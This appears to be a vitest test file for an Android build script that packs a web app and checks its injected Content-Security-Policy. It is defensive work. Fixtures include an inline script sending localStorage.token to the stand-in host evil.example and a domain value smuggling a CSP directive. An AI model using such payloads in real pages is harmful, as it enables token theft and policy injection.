import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import type { FastifyRequest } from 'fastify';
import { afterAll, describe, expect, it } from 'vitest';
import capacitor from '../capacitor.config';
import { ANDROID_WEB_DIR, copyForAndroid, packedPageFaults, packedPolicy, withPolicy } from '../scripts/android_web.mjs';
import { contentSecurityPolicy } from '../server/src/app';

const tmp = fs.mkdtempSync(path.join(os.tmpdir(), 'nuvex-android-web-'));
afterAll(() => fs.rmSync(tmp, { recursive: true, force: true }));

const PHONE = { apiBase: 'https://api.nuvex.in/api/', paymentBase: 'https://pay.nuvex.in/api/payment/', siteDomain: 'nuvex.site' };

/** The page as the build writes it: its module script, a preload, the splash colour inline. */
const BUILT_PAGE = `<!doctype html>
<html lang="en">
  <head>
    <meta charset="UTF-8" />
    <title>Nuvex</title>
    <style>html{background:#0e0740}</style>
    <script type="module" crossorigin src="./assets/index-a1.js"></script>
    <link rel="modulepreload" crossorigin href="./assets/kit-b2.js">
  </head>
  <body><div id="root"></div></body>
</html>`;

function tree(root: string, files: Record<string, string> | string[]) {
  const entries = Array.isArray(files) ? files.map((f) => [f, f === 'index.html' ? BUILT_PAGE : f]) : Object.entries(files);
  for (const [f, text] of entries) {
    fs.mkdirSync(path.dirname(path.join(root, f)), { recursive: true });
    fs.writeFileSync(path.join(root, f), text);
  }
}

/** A policy as directive name -> its sources. */
function directives(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter((d) => d[0])
      .map(([name, ...sources]) => [name, sources]),
  );
}

function policyOf(html: string): string {
  const m = /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html);
  return (m?.[1] ?? '').replace(/&quot;/g, '"');
}

describe('the web files of the Android build', () => {
  it('are dist/ without the Brotli and gzip copies, and nothing left from an older build', () => {
    const from = path.join(tmp, 'dist');
    const to = path.join(tmp, 'out');
    tree(from, [
      'index.html',
      'index.html.gz',
      'assets/app.js',
      'assets/app.js.br',
      'assets/app.js.gz',
      'assets/a.css',
      'assets/inter.woff2',
      'logo.svg',
    ]);
    tree(to, ['assets/old-chunk.js']);
    expect(copyForAndroid(from, to, PHONE)).toEqual(['assets/a.css', 'assets/app.js', 'assets/inter.woff2', 'index.html', 'logo.svg']);
    expect(fs.readFileSync(path.join(to, 'assets/app.js'), 'utf8')).toBe('assets/app.js');
  });

  it('refuses a folder without a built app rather than packing nothing', () => {
    expect(() => copyForAndroid(path.join(tmp, 'empty'), path.join(tmp, 'out2'), PHONE)).toThrow(/npm run build/);
  });

  it('are what Capacitor packs', () => {
    expect(capacitor.webDir).toBe(ANDROID_WEB_DIR);
  });
});

describe('the packed page', () => {
  it('carries its policy before any script: scripts from the app only, the platform and its socket reachable', () => {
    const from = path.join(tmp, 'dist-policy');
    const to = path.join(tmp, 'out-policy');
    tree(from, ['index.html', 'assets/index-a1.js']);
    copyForAndroid(from, to, PHONE);
    const page = fs.readFileSync(path.join(to, 'index.html'), 'utf8');
    const policy = directives(policyOf(page));
    expect(policy.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
    expect(policy.get('connect-src')).toEqual(["'self'", 'https://api.nuvex.in', 'https://pay.nuvex.in', 'wss://api.nuvex.in']);
    expect(policy.get('img-src')).toContain('https://api.nuvex.in');
    // Site screenshots come from the live sites' own hosts.
    expect(policy.get('img-src')).toContain('https://*.nuvex.site');
    expect(policy.get('object-src')).toEqual(["'none'"]);
    expect(page.indexOf('Content-Security-Policy')).toBeLessThan(page.indexOf('<script'));
    expect(page.indexOf('<meta charset')).toBeLessThan(page.indexOf('Content-Security-Policy'));
    expect(packedPageFaults(page, PHONE)).toEqual([]);
    // The built page itself is left as it was.
    expect(fs.readFileSync(path.join(from, 'index.html'), 'utf8')).toBe(BUILT_PAGE);
  });

  it('allows nothing the stand-in policy does not, but the platform hosts where the stand-in says its own host', () => {
    const served = directives(contentSecurityPolicy({ headers: { host: 'api.nuvex.in' }, server: {} } as unknown as FastifyRequest));
    const packed = directives(packedPolicy(PHONE));
    // A page cannot set frame-ancestors; nothing frames the WebView.
    expect([...served.keys()].filter((k) => !packed.has(k))).toEqual(['frame-ancestors']);
    const platform = ['https://api.nuvex.in', 'https://pay.nuvex.in', 'wss://api.nuvex.in', 'https://*.nuvex.site'];
    for (const [name, sources] of packed) {
      const allowed = served.get(name) ?? [];
      expect(
        sources.filter((s) => !allowed.includes(s) && !platform.includes(s)),
        name,
      ).toEqual([]);
    }
  });

  it('names a plain-http test host with its ws socket, and no host at all when the build names none', () => {
    const lan = directives(packedPolicy({ apiBase: 'http://192.168.1.20:8080/api/' }));
    expect(lan.get('connect-src')).toEqual(["'self'", 'http://192.168.1.20:8080', 'ws://192.168.1.20:8080']);
    expect(directives(packedPolicy()).get('connect-src')).toEqual(["'self'"]);
    expect(() => packedPolicy({ apiBase: 'not an address' })).toThrow(/VITE_NUVEX_API_BASE/);
    expect(() => packedPolicy({ siteDomain: "nuvex.site; script-src 'unsafe-inline'" })).toThrow(/VITE_NUVEX_SITE_DOMAIN/);
  });

  const inject = (what: string) => BUILT_PAGE.replace('</head>', `${what}\n  </head>`);
  it.each([
    ['an inline script', inject('<script>fetch("https://evil.example/?" + localStorage.token)</script>'), /inline script/],
    ['a script tag without a source', inject('<script type="module"></script>'), /inline script/],
    ['an inline handler', BUILT_PAGE.replace('<div id="root">', '<div id="root" onclick="alert(1)">'), /event handler/],
    ['a javascript: address', BUILT_PAGE.replace('<div id="root">', '<a href="javascript:alert(1)">x</a><div id="root">'), /javascript:/],
  ])('is refused with %s, and nothing is packed', (_what, html, fault) => {
    const from = path.join(tmp, `dist-bad-${_what.length}`);
    const to = path.join(tmp, `out-bad-${_what.length}`);
    tree(from, { 'index.html': html });
    expect(() => copyForAndroid(from, to, PHONE)).toThrow(fault);
    expect(fs.existsSync(to)).toBe(false);
  });

  it.each([
    ['no policy', BUILT_PAGE, /0 Content-Security-Policy/],
    [
      'two policies',
      withPolicy(BUILT_PAGE, packedPolicy(PHONE)).replace('<title>', '<meta http-equiv="Content-Security-Policy" content="" /><title>'),
      /2 Content-Security-Policy/,
    ],
    [
      'inline script allowed',
      withPolicy(BUILT_PAGE, "script-src 'self' 'unsafe-inline'; connect-src 'self' https://api.nuvex.in wss://api.nuvex.in"),
      /not limited/,
    ],
    [
      'JavaScript eval allowed beside WebAssembly',
      withPolicy(
        BUILT_PAGE,
        "script-src 'self' 'wasm-unsafe-eval' 'unsafe-eval'; connect-src 'self' https://api.nuvex.in wss://api.nuvex.in",
      ),
      /not limited/,
    ],
    [
      'no way to the platform',
      withPolicy(BUILT_PAGE, "script-src 'self'; connect-src 'self'"),
      /connect-src does not name https:\/\/api.nuvex.in/,
    ],
    [
      'the policy after a script',
      BUILT_PAGE.replace('</head>', `<meta http-equiv="Content-Security-Policy" content="${packedPolicy(PHONE)}" /></head>`),
      /after a script/,
    ],
  ])('is found at fault with %s', (_what, html, fault) => {
    expect(packedPageFaults(html, PHONE).join('; ')).toMatch(fault);
  });

  it('replaces a policy the page already had rather than adding a second', () => {
    const once = withPolicy(BUILT_PAGE, "script-src 'none'");
    const twice = withPolicy(once, packedPolicy(PHONE));
    expect(twice.match(/Content-Security-Policy/g)).toHaveLength(1);
    expect(packedPageFaults(twice, PHONE)).toEqual([]);
  });
});
